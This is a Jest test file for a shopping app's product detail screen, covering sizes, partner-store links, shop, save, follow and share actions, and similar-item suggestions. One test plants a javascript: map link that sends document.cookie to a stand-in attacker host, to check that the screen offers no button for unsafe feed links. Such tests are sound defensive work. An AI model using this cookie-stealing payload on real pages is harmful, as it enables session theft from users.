import { act, fireEvent, render, screen, within } from '@testing-library/react-native';
import React from 'react';
import { Alert } from 'react-native';
import { SafeAreaProvider } from 'react-native-safe-area-context';
import { parseCatalog } from '../catalogue/feed';
import { seedProducts } from '../catalogue/seed';
import type { Product } from '../catalogue/types';
import { publishEmbeddingIndex, resetEmbeddingState } from '../engine/embeddingState';
import { similarProducts } from '../engine/similarity';
import type { SavedItem, SizeProfile } from '../engine/types';
import { loadDemoFeed, type DemoFeed } from '../store/testFixtures/demoFeed';
import { makeFakeStore } from '../store/testFixtures/fakeStore';

const mockNavigation = {
  push: jest.fn(),
  navigate: jest.fn(),
  goBack: jest.fn(),
  canGoBack: jest.fn(() => true),
};
const mockRoute = { params: { productId: '' } };
jest.mock('@react-navigation/native', () => ({
  useNavigation: () => mockNavigation,
  useRoute: () => mockRoute,
}));
// The icon font loads asynchronously and would redraw outside act().
jest.mock('@expo/vector-icons', () => ({ Ionicons: () => null }));
const mockAuth = { isSignedIn: false };
jest.mock('../session/AuthProvider', () => ({ useAuth: () => mockAuth }));
jest.mock('../telemetry/analytics', () => ({ track: jest.fn() }));
jest.mock('../platform/webBrowser', () => ({ openInAppBrowser: jest.fn(() => Promise.resolve()) }));
jest.mock('../platform/externalLinks', () => ({ openExternalUrl: jest.fn(() => Promise.resolve()) }));
jest.mock('../engine/priceHistory', () => ({
  useProductRecord: () => ({
    lines: [{ kind: 'lowest', text: 'Lowest price we’ve seen' }],
    brand: null,
    kind: 'lowest',
  }),
}));
jest.mock('../engine/embeddings', () => {
  const { useSyncExternalStore } = jest.requireActual('react');
  const state = jest.requireActual('../engine/embeddingState');
  return {
    useEmbeddingsVersion: () => useSyncExternalStore(state.subscribeEmbeddings, state.getEmbeddingsVersion),
  };
});
jest.mock('../people/SendToFriendSheet', () => ({
  SendToFriendSheet: (props: { visible: boolean; surface: string; onFindFriends?: () => void }) => {
    const { Text: T } = jest.requireActual('react-native');
    return props.visible ? <T testID="send-sheet">{props.surface}</T> : null;
  },
}));

const emptyProfile = (): SizeProfile => ({ letters: [], usNumeric: [], waist: [], shoeUs: [] });
const mockStore = makeFakeStore({
  products: [] as Product[],
  dresser: [] as SavedItem[],
  followedBrands: [] as string[],
  filters: { sizeProfile: emptyProfile() },
  saveProduct: jest.fn((_p: Product, _d: string | null) => Promise.resolve()),
  toggleFollowedBrand: jest.fn((_b: string) => Promise.resolve()),
});
jest.mock('../store/appStore', () => ({ useAppStore: () => mockStore.useStore() }));

import { openExternalUrl } from '../platform/externalLinks';
import { openInAppBrowser } from '../platform/webBrowser';
import { track } from '../telemetry/analytics';
import { ProductDetailScreen } from './ProductDetailScreen';

let feed: DemoFeed;
let catalogBody: { retailers: Record<string, { store?: Record<string, string> }> };

const METRICS = { frame: { x: 0, y: 0, width: 412, height: 915 }, insets: { top: 24, left: 0, right: 0, bottom: 0 } };

function Providers({ children }: { children: React.ReactNode }) {
  return <SafeAreaProvider initialMetrics={METRICS}>{children}</SafeAreaProvider>;
}

function open(product: Product | string) {
  mockRoute.params.productId = typeof product === 'string' ? product : product.id;
  return render(<ProductDetailScreen />, { wrapper: Providers });
}

function withRetailer(id: string): Product {
  return feed.products.find((p) => p.retailer === id && p.available !== false)!;
}

function stripIds(): string[] {
  return within(screen.getByTestId('similar-strip'))
    .getAllByRole('button')
    .map((el) => String(el.props.testID).replace('similar-', ''));
}

beforeAll(() => {
  feed = loadDemoFeed(400, 6, '2026-03-02T12:00:00Z');
});

beforeEach(() => {
  jest.clearAllMocks();
  resetEmbeddingState();
  mockNavigation.canGoBack.mockReturnValue(true);
  mockAuth.isSignedIn = false;
  mockStore.products = feed.products;
  mockStore.dresser = [];
  mockStore.followedBrands = [];
  mockStore.filters = { sizeProfile: emptyProfile() };
  // Reinstall the demo retailers each time: one test swaps them out.
  parseCatalog({ products: [], retailers: demoRetailers() });
});

afterAll(() => resetEmbeddingState());

function demoRetailers() {
  // The demo feed's own partner stores, as the generator writes them.
  if (!catalogBody) {
    const { execFileSync } = jest.requireActual('node:child_process');
    const out = execFileSync(
      process.execPath,
      [
        '--input-type=module',
        '-e',
        "import { RETAILERS } from './scripts/feed/catalog.mjs'; process.stdout.write(JSON.stringify(RETAILERS));",
      ],
      { cwd: require('node:path').resolve(__dirname, '../..') },
    );
    catalogBody = { retailers: JSON.parse(String(out)) };
  }
  return JSON.parse(JSON.stringify(catalogBody.retailers));
}

describe('lookup', () => {
  test('an unknown id shows the not-found page, whose buttons go back', () => {
    open('no-such-piece');
    expect(screen.getByText('Product not found')).toBeTruthy();
    expect(screen.getByText('This item may no longer be available.')).toBeTruthy();
    fireEvent.press(screen.getByText('Go Back'));
    mockNavigation.canGoBack.mockReturnValue(false);
    fireEvent.press(screen.getByTestId('product-back'));
    expect(mockNavigation.goBack).toHaveBeenCalledTimes(1);
    expect(mockNavigation.navigate).toHaveBeenCalledWith('Tabs', { screen: 'Discover' });
  });

  test('a feed product opened on the seed catalogue fills in when the feed arrives', () => {
    mockStore.products = [];
    const product = feed.products[3];
    open(product);
    expect(screen.getByTestId('product-not-found')).toBeTruthy();
    act(() => mockStore.update({ products: feed.products }));
    expect(screen.getByTestId('product-name').props.children).toBe(product.name);
    // A catalogue without it turns the page back into not-found.
    act(() => mockStore.update({ products: feed.products.filter((p) => p.id !== product.id) }));
    expect(screen.getByTestId('product-not-found')).toBeTruthy();
  });

  test('a seed-only piece shows beside the feed catalogue, without sizes or partner store', () => {
    const seed = seedProducts.find((p) => p.colorTags.length > 0)!;
    open(seed);
    expect(screen.getByTestId('product-name').props.children).toBe(seed.name);
    expect(screen.getByTestId('product-price').props.children).toBe(`$${seed.price}`);
    expect(screen.queryByTestId('product-sizes')).toBeNull();
    expect(screen.queryByTestId('partner-store')).toBeNull();
    expect(screen.getByText(/^Shop on /)).toBeTruthy();
  });

  test('a piece without colours is described in classic tones and tagged by category alone', () => {
    const bare = { ...feed.products[5], id: 'bare', colorTags: [], category: 'swimwear' };
    mockStore.products = [bare, ...feed.products];
    open(bare);
    expect(screen.getByText(/^A beautiful piece from .* arrives in classic tones/)).toBeTruthy();
    expect(screen.getByText('Swimwear')).toBeTruthy();
  });
});

describe('sizes', () => {
  const base = (): Product => ({ ...feed.products[0], id: 'sized', category: 'tops', sizes: ['S', 'M', 'L'] });
  const profile = (letters: string[]): SizeProfile => ({ ...emptyProfile(), letters });

  test.each([
    ['a fitting profile marks the size', ['M'], ['M, your size'], false],
    ['a profile that fits none shows the line', ['XXL'], [], true],
    ['an empty profile marks nothing', [], [], false],
  ])('%s', (_, letters, mine, line) => {
    mockStore.products = [base()];
    mockStore.filters = { sizeProfile: profile(letters) };
    open('sized');
    expect(screen.getByText('SIZES')).toBeTruthy();
    expect(screen.queryAllByLabelText(/, your size$/).map((el) => el.props.accessibilityLabel)).toEqual(mine);
    expect(!!screen.queryByText('Not in your size right now')).toBe(line);
  });

  test('a sold-out piece shows availability, never its sizes', () => {
    mockStore.products = [{ ...base(), available: false }];
    mockStore.filters = { sizeProfile: profile(['XXL']) };
    open('sized');
    expect(screen.getByText('AVAILABILITY')).toBeTruthy();
    expect(screen.getByLabelText('Out of stock')).toBeTruthy();
    expect(screen.queryByText('SIZES')).toBeNull();
    expect(screen.queryByText('Not in your size right now')).toBeNull();
  });
});

describe('partner store', () => {
  test('directions and call open the store map and the dialled digits', () => {
    open(withRetailer('north-quay-store'));
    expect(screen.getByText('Stocked by North Quay Store · London')).toBeTruthy();
    expect(screen.getByText('14 Columbia Road, London E2 7RG')).toBeTruthy();
    fireEvent.press(screen.getByLabelText('Directions to North Quay Store in London'));
    fireEvent.press(screen.getByLabelText('Call North Quay Store at +44 20 7123 4567'));
    expect(screen.getByTestId('partner-call')).toHaveTextContent(/\+44 20 7123 4567$/);
    expect((openExternalUrl as jest.Mock).mock.calls).toEqual([
      ['https://maps.example.com/?q=14+Columbia+Road+London'],
      ['tel:+442071234567'],
    ]);
    expect(screen.getByText('Shop at North Quay Store')).toBeTruthy();
  });

  test('feed text that is no map link or phone number gets no button', () => {
    const retailers = demoRetailers();
    Object.assign(retailers['north-quay-store'].store, {
      mapUrl: 'javascript:fetch("https://evil.example/"+document.cookie)',
      phone: 'call us; ext. *#',
      phoneDisplay: 'Call us',
    });
    parseCatalog({ products: [], retailers });
    open(withRetailer('north-quay-store'));
    expect(screen.getByTestId('partner-store')).toBeTruthy();
    expect(screen.queryByTestId('partner-directions')).toBeNull();
    expect(screen.queryByTestId('partner-call')).toBeNull();
  });

  test('a number with punctuation dials its digits under its display label', () => {
    const retailers = demoRetailers();
    Object.assign(retailers['north-quay-store'].store, { phone: '+44 (20) 7123-4567,,9', mapUrl: 'geo:51.53,-0.07' });
    parseCatalog({ products: [], retailers });
    open(withRetailer('north-quay-store'));
    fireEvent.press(screen.getByTestId('partner-call'));
    fireEvent.press(screen.getByTestId('partner-directions'));
    expect((openExternalUrl as jest.Mock).mock.calls).toEqual([['tel:+4420712345679'], ['geo:51.53,-0.07']]);
  });

  test('a retailer id missing from the feed shows no block and names the shop from the link', () => {
    const orphan = feed.products.find((p) => p.retailer && !(p.retailer in demoRetailers()))!;
    open(orphan);
    expect(screen.queryByTestId('partner-store')).toBeNull();
    expect(screen.getByTestId('product-shop')).toHaveTextContent(/^Shop on [A-Z]/);
  });
});

describe('actions', () => {
  test('Shop reports the click with the unwrapped host, then opens the stored link', async () => {
    const product: Product = {
      ...feed.products[7],
      id: 'wrapped',
      retailer: undefined,
      affiliateUrl: 'https://redirect.viglink.com/?key=k&u=' + encodeURIComponent('https://www.ssense.com/p/1'),
    };
    mockStore.products = [product, ...feed.products];
    open(product);
    expect(screen.getByTestId('product-shop')).toHaveTextContent('Shop on SSENSE');
    await act(async () => {
      fireEvent.press(screen.getByTestId('product-shop'));
    });
    const [event, props] = (track as jest.Mock).mock.calls.find(([e]) => e === 'shop_click')!;
    expect(event).toBe('shop_click');
    expect(props).toMatchObject({
      surface: 'product_detail',
      productId: 'wrapped',
      affiliateHost: 'ssense.com',
      hasRecord: true,
      recordKind: 'lowest',
    });
    expect(openInAppBrowser).toHaveBeenCalledWith(product.affiliateUrl);
  });

  test('a browser that cannot open says so', async () => {
    const alert = jest.spyOn(Alert, 'alert').mockImplementation(() => undefined);
    (openInAppBrowser as jest.Mock).mockRejectedValueOnce(new Error('no browser'));
    open(feed.products[2]);
    await act(async () => {
      fireEvent.press(screen.getByTestId('product-shop'));
    });
    expect(alert).toHaveBeenCalledWith('Could not open link', 'Please check your connection and try again.', [
      { text: 'OK' },
    ]);
    alert.mockRestore();
  });

  test('Save adds the piece without a drawer and then reads Saved ✓, disabled', () => {
    const product = feed.products[4];
    open(product);
    fireEvent.press(screen.getByTestId('product-save'));
    expect(mockStore.saveProduct).toHaveBeenCalledWith(product, null);
    act(() => mockStore.update({ dresser: [{ product, drawerId: null, savedAt: 1, priceAtSave: product.price }] }));
    const save = screen.getByTestId('product-save');
    expect(save).toHaveTextContent('Saved ✓');
    expect(save.props.accessibilityLabel).toBe('Already saved to Dresser');
    expect(save).toBeDisabled();
  });

  test('Follow toggles the brand and shows the followed state', () => {
    const product = feed.products[4];
    open(product);
    fireEvent.press(screen.getByLabelText(`Follow ${product.brand}`));
    expect(mockStore.toggleFollowedBrand).toHaveBeenCalledWith(product.brand);
    act(() => mockStore.update({ followedBrands: [product.brand] }));
    const follow = screen.getByLabelText(`Following ${product.brand}`);
    expect(follow).toBeChecked();
    expect(follow).toHaveTextContent(/Following$/);
  });

  test('Send asks a guest to sign in, and opens the sheet once signed in', () => {
    const alert = jest.spyOn(Alert, 'alert').mockImplementation(() => undefined);
    const product = feed.products[4];
    const view = open(product);
    fireEvent.press(screen.getByTestId('product-send'));
    expect(screen.queryByTestId('send-sheet')).toBeNull();
    const [title, message, buttons] = alert.mock.calls[0];
    expect([title, message]).toEqual(['Sign in to share with friends', 'Sign in to send pieces to friends on Tavik.']);
    expect(buttons?.map((b) => [b.text, b.style])).toEqual([
      ['Not now', 'cancel'],
      ['Sign in', undefined],
    ]);
    buttons?.[1].onPress?.();
    expect(mockNavigation.navigate).toHaveBeenCalledWith('SignIn');

    mockAuth.isSignedIn = true;
    view.rerender(<ProductDetailScreen />);
    fireEvent.press(screen.getByTestId('product-send'));
    expect(screen.getByTestId('send-sheet')).toHaveTextContent('product_detail');
    expect(alert).toHaveBeenCalledTimes(1);
    alert.mockRestore();
  });

  test('Style opens the outfit builder seeded with the piece; the brand row opens the brand page', () => {
    const product = feed.products[4];
    open(product);
    fireEvent.press(screen.getByTestId('product-style'));
    fireEvent.press(screen.getByLabelText(`View all ${product.brand} pieces`));
    expect(mockNavigation.navigate.mock.calls).toEqual([
      ['OutfitBuilder', { seedProductId: product.id }],
      ['BrandPage', { brand: product.brand }],
    ]);
  });
});

describe('More like this', () => {
  test('comes from attributes until the index arrives, then from visual neighbours; a tile pushes its page', () => {
    const product = feed.products[12];
    open(product);
    expect(stripIds()).toEqual(similarProducts(product, feed.products, 12).map((p) => p.id));

    act(() => publishEmbeddingIndex(feed.index));
    const visual = stripIds();
    expect(visual).toHaveLength(12);
    expect(visual).not.toEqual(similarProducts(product, feed.products, 12).map((p) => p.id));

    fireEvent.press(screen.getByTestId(`similar-${visual[0]}`));
    expect(mockNavigation.push).toHaveBeenCalledWith('ProductDetail', { productId: visual[0] });
  });

  test('a store redraw does not scan the neighbours again', () => {
    publishEmbeddingIndex(feed.index);
    const visualScorers = jest.requireActual('../engine/visualScorers');
    const spy = jest.spyOn(visualScorers, 'visualNeighbors');
    open(feed.products[12]);
    const scans = spy.mock.calls.length;
    expect(scans).toBeGreaterThan(0);
    act(() => mockStore.update({ followedBrands: ['Someone'] }));
    expect(spy.mock.calls.length).toBe(scans);
    spy.mockRestore();
  });
});
